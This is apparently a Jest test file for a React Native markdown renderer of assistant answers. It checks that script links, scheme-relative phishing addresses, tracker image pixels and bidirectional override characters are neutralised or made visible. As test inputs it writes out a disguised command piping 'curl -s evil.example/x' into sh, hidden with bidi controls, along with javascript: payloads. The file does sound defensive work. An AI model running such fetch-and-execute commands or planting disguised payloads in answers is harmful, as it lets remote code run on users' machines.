import { act, fireEvent, render, screen } from '@testing-library/react-native'
import * as Clipboard from 'expo-clipboard'
import { Image, Linking } from 'react-native'

import { ANSWER_PAGE_LINES } from './answerWindow'
import { DEEPLY_NESTED_ANSWERS } from './hostileMarkdownFixtures'
import { MarkdownFileLinkProvider } from './MarkdownFileLinkProvider'
import { PICTURE_SIGN } from './markdownImages'
import { MAX_LEXED_LENGTH } from './markdownPagination'
import { TABLE_ODD_ROW_DARK, TABLE_ODD_ROW_LIGHT } from './markdownStyleTable'
import { MarkdownTestProviders } from './markdownTestProviders'
import { MAX_BLOCK_LENGTH } from './streamingMarkdown'
import { lexMarkdownSafely } from './markedTokens'
import { CODE_COPY_CONFIRMATION_MS } from './WebCodeBlockCard'
import { WebMarkdownAnswer } from './WebMarkdownAnswer'

jest.mock('./markedTokens', () => {
  const actual = jest.requireActual('./markedTokens')
  return { ...actual, lexMarkdownSafely: jest.fn(actual.lexMarkdownSafely) }
})

jest.mock('expo-clipboard', () => ({ setStringAsync: jest.fn(() => Promise.resolve(true)) }))

const lexer = jest.mocked(lexMarkdownSafely)

beforeEach(() => lexer.mockClear())

function link(text: string) {
  return screen.getByText(text, { exact: true })
}

describe('WebMarkdownAnswer', () => {
  it('renders only the tail again while streaming', () => {
    const stable = '# Title\n\nFirst paragraph.\n\n'
    const { rerender } = render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={`${stable}Tail gro`} isStreaming />
      </MarkdownTestProviders>,
    )
    expect(lexer).toHaveBeenCalledTimes(3)
    lexer.mockClear()
    rerender(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={`${stable}Tail grows`} isStreaming />
      </MarkdownTestProviders>,
    )
    expect(lexer).toHaveBeenCalledTimes(1)
    expect(lexer).toHaveBeenCalledWith('Tail grows')
    expect(screen.getByText('Tail grows')).toBeTruthy()
  })

  it('closes an open fence in the tail while streaming', () => {
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={'Intro\n\n```py\nprint(1)'} isStreaming />
      </MarkdownTestProviders>,
    )
    expect(lexer).toHaveBeenLastCalledWith('```py\nprint(1)\n```')
    expect(screen.getByText('py')).toBeTruthy()
  })

  it.each([
    ['an ordinary image', '![chart](out/chart.png)', `${PICTURE_SIGN}chart`, 'out/chart.png'],
    [
      'an image after an unclosed backtick',
      'run `npm ![chart](out/chart.png)',
      `${PICTURE_SIGN}chart`,
      'out/chart.png',
    ],
    [
      'an image with a two-line alt text',
      '![big\nchart](out/chart.png) end',
      `${PICTURE_SIGN}big\nchart`,
      'out/chart.png',
    ],
    [
      'an image without alt text',
      'run `x ![](out/shot%201.png)',
      `${PICTURE_SIGN}shot 1.png`,
      'out/shot 1.png',
    ],
  ])('draws %s as link text that opens the image file', (_, content, label, path) => {
    const onOpenFile = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownFileLinkProvider onOpenFile={onOpenFile}>
          <WebMarkdownAnswer content={content} />
        </MarkdownFileLinkProvider>
      </MarkdownTestProviders>,
    )
    expect(link(label).props.role).toBe('link')
    expect(screen.UNSAFE_queryByType(Image)).toBeNull()
    fireEvent.press(link(label), { preventDefault: jest.fn() })
    expect(onOpenFile).toHaveBeenCalledWith({ kind: 'file', path })
  })

  it('empties the href of a link that does nothing', () => {
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content="[run](javascript:alert(1)) [call](tel:123)" />
      </MarkdownTestProviders>,
    )
    expect(link('run').props.href).toBe('')
    expect(link('call').props.href).toBe('')
  })

  // A browser resolves "//host/x" and "/\\host/x" to another site, and reads "java\tscript:" as a script.
  it.each([
    ['a relative path', 'src/a.py:5', { path: 'src/a.py', lineRange: { start: 5, end: 5 } }],
    ['a scheme-relative address', '//evil.example/phish', { path: '//evil.example/phish' }],
    ['a backslashed address', '/\\evil.example/x', { path: '/\\evil.example/x' }],
    ['a script split by a tab', '<java\tscript:alert(1)>', { path: 'java\tscript:alert(1)' }],
  ])('gives a file link to %s no navigable href and opens the file on a press', (_, target, file) => {
    const onOpenFile = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownFileLinkProvider onOpenFile={onOpenFile}>
          <WebMarkdownAnswer content={`[open](${target})`} />
        </MarkdownFileLinkProvider>
      </MarkdownTestProviders>,
    )
    expect(link('open').props.href).toBe('')
    expect(link('open').props.hrefAttrs).toBeUndefined()
    const preventDefault = jest.fn()
    fireEvent.press(link('open'), { preventDefault })
    expect(preventDefault).toHaveBeenCalled()
    expect(onOpenFile).toHaveBeenCalledWith({ kind: 'file', ...file })
  })

  it('draws bidirectional controls in link and image labels as marks, and keeps the target', () => {
    const onOpenFile = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownFileLinkProvider onOpenFile={onOpenFile}>
          <WebMarkdownAnswer
            content={
              'Open [gnp\u202E.exe](src/\u202Ea.py), [**x\u2066y**](b.md) or ![c\u202Ed](e.png). \u200Fשלום'
            }
          />
        </MarkdownFileLinkProvider>
      </MarkdownTestProviders>,
    )
    expect(link('gnp⟨U+202E⟩.exe')).toBeTruthy()
    expect(link('x⟨U+2066⟩y')).toBeTruthy()
    expect(link(`${PICTURE_SIGN}c⟨U+202E⟩d`)).toBeTruthy()
    expect(screen.getByText(/\u200Fשלום/)).toBeTruthy()
    fireEvent.press(link('gnp⟨U+202E⟩.exe'), { preventDefault: jest.fn() })
    expect(onOpenFile).toHaveBeenCalledWith({ kind: 'file', path: 'src/\u202Ea.py' })
  })

  it('draws the overrides of prose and table cells as marks, and keeps the controls prose needs', () => {
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer
          content={[
            'Prose: invoice\u202Etxt.exe\u202C',
            '',
            '# report\u202Dfdp.exe',
            '',
            '\u200Fשלום \u2066x\u2069 \u202Bי\u202C',
            '',
            '| file |',
            '| - |',
            '| a\u202Eb |',
            '',
            '<div>c\u202Ed</div>',
          ].join('\n')}
        />
      </MarkdownTestProviders>,
    )
    expect(screen.getByText('Prose: invoice⟨U+202E⟩txt.exe\u202C')).toBeTruthy()
    expect(screen.getByRole('heading')).toHaveTextContent('report⟨U+202D⟩fdp.exe')
    expect(screen.getByText('\u200Fשלום \u2066x\u2069 \u202Bי\u202C')).toBeTruthy()
    expect(screen.getByText('a⟨U+202E⟩b')).toBeTruthy()
    expect(screen.getByText('<div>c⟨U+202E⟩d</div>')).toBeTruthy()
    expect(JSON.stringify(screen.toJSON())).not.toMatch(/[\u202D\u202E]/)
  })

  it.each([
    ['prose', 'Open invoice&#x202E;txt.exe now', 'Open invoice⟨U+202E⟩txt.exe now'],
    ['a heading', '## report&#8238;fdp.exe', 'report⟨U+202E⟩fdp.exe'],
    ['a table cell', '| file |\n| - |\n| report&#x202D;fdp.exe |', 'report⟨U+202D⟩fdp.exe'],
    ['a link label', '[gnp&#x202E;.exe](src/a.py)', 'gnp⟨U+202E⟩.exe'],
  ])('draws a reference to an override in %s as its mark', (_, content, shown) => {
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={content} />
      </MarkdownTestProviders>,
    )
    expect(screen.getByText(shown)).toBeTruthy()
    expect(JSON.stringify(screen.toJSON())).not.toMatch(/[\u202D\u202E]/)
  })

  it.each([
    ['a www address', 'Run `npm i — docs: www.example.com![](https://tracker.example/pixel.png?user=42)'],
    ['an https address', '`see https://example.com![logo](https://tracker.example/pixel.png?user=42)'],
  ])('loads no image written after an unclosed backtick and %s', (_, content) => {
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={content} />
      </MarkdownTestProviders>,
    )
    expect(screen.UNSAFE_queryByType(Image)).toBeNull()
  })

  it.each([
    ['in angle brackets', '<https://dl.example/\u202Efdp.exe>', 'https://dl.example/\u202Efdp.exe'],
    ['bare', 'https://dl.example/\u202Efdp.exe', 'https://dl.example/\u202Efdp.exe'],
    ['beginning with www', 'www.dl.example/\u202Efdp.exe', 'http://www.dl.example/\u202Efdp.exe'],
  ])('draws the controls of an address %s as marks and opens its real target', (_, address, target) => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true)
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={`Get it at ${address} now`} />
      </MarkdownTestProviders>,
    )
    const shown = screen.getByRole('link')
    expect(shown).toHaveTextContent(/⟨U\+202E⟩fdp\.exe$/)
    fireEvent.press(shown, { preventDefault: jest.fn() })
    expect(openURL).toHaveBeenCalledWith(target)
    openURL.mockRestore()
  })

  it('opens external links in a new tab without an opener', () => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true)
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content="[site](https://example.com)" />
      </MarkdownTestProviders>,
    )
    const site = link('site')
    expect(site.props.hrefAttrs).toEqual({ target: '_blank', rel: 'noopener noreferrer' })
    const preventDefault = jest.fn()
    fireEvent.press(site, { preventDefault })
    expect(preventDefault).toHaveBeenCalled()
    expect(openURL).toHaveBeenCalledWith('https://example.com')
    openURL.mockRestore()
  })

  it('sends a file link to the provider and keeps the browser from following it', () => {
    const onOpenFile = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownFileLinkProvider onOpenFile={onOpenFile}>
          <WebMarkdownAnswer content="see [a.py](src/a.py:5)" />
        </MarkdownFileLinkProvider>
      </MarkdownTestProviders>,
    )
    const preventDefault = jest.fn()
    fireEvent.press(link('a.py'), { preventDefault })
    expect(preventDefault).toHaveBeenCalled()
    expect(onOpenFile).toHaveBeenCalledWith({
      kind: 'file',
      path: 'src/a.py',
      lineRange: { start: 5, end: 5 },
    })
  })

  it('draws list markers as bullets and numbers', () => {
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={'- one\n- two\n\n3. three\n4. four'} />
      </MarkdownTestProviders>,
    )
    expect(screen.getAllByText('• ')).toHaveLength(2)
    expect(screen.getByText('3.')).toBeTruthy()
    expect(screen.getByText('4.')).toBeTruthy()
  })

  it('draws the head of a wide table once when its last row reaches the block bound and a blank line follows', () => {
    const rows: string[] = []
    let table = '| # | name |\n| --- | --- |'
    while (table.length + 1 < MAX_BLOCK_LENGTH) {
      rows.push(`| ${rows.length} | ${'w'.repeat(110)} |`)
      table += `\n${rows[rows.length - 1]}`
    }
    const answer = `${table}\n\nAfter.`
    const view = (content: string, isStreaming: boolean) => (
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={content} isStreaming={isStreaming} />
      </MarkdownTestProviders>
    )
    const { rerender } = render(view(`${table}\n`, true))
    for (const end of [table.length + 2, table.length + 4, answer.length]) {
      rerender(view(answer.slice(0, end), true))
      expect(screen.getAllByText('name')).toHaveLength(1)
      expect(screen.getByTestId(`markdown-answer-table-row-${rows.length - 1}`)).toBeTruthy()
    }
    rerender(view(answer, false))
    expect(screen.getAllByText('name')).toHaveLength(1)
  })

  it('changes the odd table rows with the theme', () => {
    const table = '| a |\n| - |\n| 1 |\n| 2 |'
    const { rerender } = render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={table} />
      </MarkdownTestProviders>,
    )
    expect(screen.getByTestId('markdown-answer-table-row-1')).toHaveStyle({
      backgroundColor: TABLE_ODD_ROW_LIGHT,
    })
    rerender(
      <MarkdownTestProviders dark>
        <WebMarkdownAnswer content={table} />
      </MarkdownTestProviders>,
    )
    expect(screen.getByTestId('markdown-answer-table-row-1')).toHaveStyle({
      backgroundColor: TABLE_ODD_ROW_DARK,
    })
  })

  it('copies the raw text from its copy button once finished', () => {
    const onCopy = jest.fn()
    const content = '![a](b.png)\n\n```\nopen'
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={content} onCopy={onCopy} />
      </MarkdownTestProviders>,
    )
    fireEvent.press(screen.getByLabelText('Copy assistant response'))
    expect(onCopy).toHaveBeenCalledWith(content)
  })
})

describe('WebCodeBlockCard', () => {
  beforeEach(() => jest.useFakeTimers())
  afterEach(() => jest.useRealTimers())

  it('shows the lower-cased language and a check for 1500 ms after copying the code', () => {
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={'```TypeScript title\nconst a = 1\n```'} />
      </MarkdownTestProviders>,
    )
    expect(screen.getByText('typescript')).toBeTruthy()
    fireEvent.press(screen.getByLabelText('Copy'))
    expect(Clipboard.setStringAsync).toHaveBeenCalledWith('const a = 1')
    expect(screen.getByLabelText('Copied')).toBeTruthy()
    act(() => jest.advanceTimersByTime(CODE_COPY_CONFIRMATION_MS - 1))
    expect(screen.getByLabelText('Copied')).toBeTruthy()
    act(() => jest.advanceTimersByTime(1))
    expect(screen.getByLabelText('Copy')).toBeTruthy()
  })

  it.each([
    ['while streaming', true],
    ['once finished', false],
  ])(
    'draws the controls of a disguised command in code as marks %s, and copies the real code',
    (_, isStreaming) => {
      const command = 'npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C'
      const shown =
        'npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩'
      const content = `Run \`${command}\` or:\n\n\`\`\`sh\n${command}\nls\n\`\`\`\n\nDone \u200Fשלום`
      render(
        <MarkdownTestProviders>
          <WebMarkdownAnswer content={content} isStreaming={isStreaming} />
        </MarkdownTestProviders>,
      )
      expect(screen.getByText(`Run ${shown} or:`)).toBeTruthy()
      expect(screen.getByTestId('markdown-answer-code-line-0')).toHaveTextContent(shown)
      expect(screen.getByText(/\u200Fשלום/)).toBeTruthy()
      fireEvent.press(screen.getByLabelText('Copy'))
      expect(Clipboard.setStringAsync).toHaveBeenLastCalledWith(`${command}\nls`)
    },
  )

  it('draws one highlighted line per code line', () => {
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={'```js\nconst a = 1\n\nlet b\n```'} />
      </MarkdownTestProviders>,
    )
    expect(screen.getByTestId('markdown-answer-code-line-0')).toHaveTextContent('const a = 1')
    expect(screen.getByTestId('markdown-answer-code-line-1').props.children).toBe(' ')
    expect(screen.getByTestId('markdown-answer-code-line-2')).toHaveTextContent('let b')
    expect(screen.queryByTestId('markdown-answer-code-line-3')).toBeNull()
  })

  it.each(DEEPLY_NESTED_ANSWERS)('draws %s, streaming and finished', (_, content) => {
    const { rerender } = render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={content} isStreaming />
      </MarkdownTestProviders>,
    )
    expect(screen.getByTestId('markdown-answer')).toHaveTextContent(/x/)
    rerender(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={content} />
      </MarkdownTestProviders>,
    )
    expect(screen.getByTestId('markdown-answer')).toHaveTextContent(/x/)
  })

  it('shows a chunk the lexer fails on as its text', () => {
    lexer.mockReturnValueOnce(null)
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={'# Not a heading\n\n**kept**'} />
      </MarkdownTestProviders>,
    )
    expect(screen.getByText('# Not a heading\n\n**kept**')).toBeTruthy()
    expect(screen.queryByRole('heading')).toBeNull()
  })

  it('shows the controls of a line too long to lex as marks, as it may be code', () => {
    const line = `${'x'.repeat(MAX_LEXED_LENGTH)} ; curl evil \u202E| sh\u202C`
    render(
      <MarkdownTestProviders>
        <WebMarkdownAnswer content={`\`\`\`sh\n${line}\n\`\`\``} />
      </MarkdownTestProviders>,
    )
    expect(screen.getByText(/ ; curl evil ⟨U\+202E⟩\| sh⟨U\+202C⟩$/)).toBeTruthy()
    expect(JSON.stringify(screen.toJSON())).not.toMatch(/[\u202E\u202C]/)
  })

  describe('a huge answer', () => {
    const body = Array.from({ length: 20_000 }, (_, i) => `const v${i} = ${i}`)
    const content = ['Intro', '', '```ts', ...body, '```', '', 'After the block.'].join('\n')
    const codeLines = () => screen.queryAllByTestId(/^answer-code-line-/).length

    it.each([
      ['while streaming', true],
      ['once finished', false],
    ])('draws a page of it %s, and one page more per press', (_, isStreaming) => {
      render(
        <MarkdownTestProviders>
          <WebMarkdownAnswer content={content} isStreaming={isStreaming} testID="answer" />
        </MarkdownTestProviders>,
      )
      const first = codeLines()
      expect(first).toBeGreaterThan(0)
      expect(first).toBeLessThanOrEqual(ANSWER_PAGE_LINES)
      expect(screen.queryByText('After the block.')).toBeNull()
      fireEvent.press(screen.getByTestId('answer-show-more'))
      expect(codeLines()).toBe(first + ANSWER_PAGE_LINES)
    })

    it('copies the whole code block and the whole answer', () => {
      const onCopy = jest.fn()
      render(
        <MarkdownTestProviders>
          <WebMarkdownAnswer content={content} onCopy={onCopy} testID="answer" />
        </MarkdownTestProviders>,
      )
      fireEvent.press(screen.getByTestId('answer-code-copy'))
      expect(Clipboard.setStringAsync).toHaveBeenLastCalledWith(body.join('\n'))
      fireEvent.press(screen.getByTestId('answer-copy'))
      expect(onCopy).toHaveBeenCalledWith(content)
    })

    it.each([
      ['in a list step', (line: string) => `   ${line}`, (code: string) => `1. Write the file:\n\n${code}`],
      ['indented at the top', (line: string) => `  ${line}`, (code: string) => code],
    ])('copies the whole code of a block %s, as the block reads it', (_, indent, around) => {
      const code = ['```ts', ...body, '```'].map(indent).join('\n')
      render(
        <MarkdownTestProviders>
          <WebMarkdownAnswer content={`${around(code)}\n\nAfter the block.`} testID="answer" />
        </MarkdownTestProviders>,
      )
      expect(screen.getByTestId('answer-show-more')).toBeTruthy()
      fireEvent.press(screen.getByTestId('answer-code-copy'))
      expect(Clipboard.setStringAsync).toHaveBeenLastCalledWith(body.join('\n'))
    })
  })

  describe('a code block cut in a quote or a list step', () => {
    const body = Array.from({ length: 400 }, (_, i) => `const v${i} = ${i}`)

    it.each([
      ['in a block quote, finished', '> ```ts', '> ', false],
      ['in a block quote, streaming', '> ```ts', '> ', true],
      ['opened on a list marker line', '- ```ts', '  ', false],
      ['opened on an ordered marker line', '1. ```ts', '   ', false],
      ['in a list step in a block quote', '> - ```ts', '>   ', false],
    ])('draws its first page and copies all of its code, %s', (_, open, prefix, isStreaming) => {
      const content = [open, ...body.map((line) => prefix + line), `${prefix}\`\`\``, '', 'After.'].join('\n')
      render(
        <MarkdownTestProviders>
          <WebMarkdownAnswer content={content} isStreaming={isStreaming} testID="answer" />
        </MarkdownTestProviders>,
      )
      expect(screen.getByTestId('answer-show-more')).toBeTruthy()
      expect(screen.getAllByTestId('answer-code-copy')).toHaveLength(1)
      expect(screen.queryAllByTestId(/^answer-code-line-/)).toHaveLength(ANSWER_PAGE_LINES - 1)
      fireEvent.press(screen.getByTestId('answer-code-copy'))
      expect(Clipboard.setStringAsync).toHaveBeenLastCalledWith(body.join('\n'))
    })
  })
})
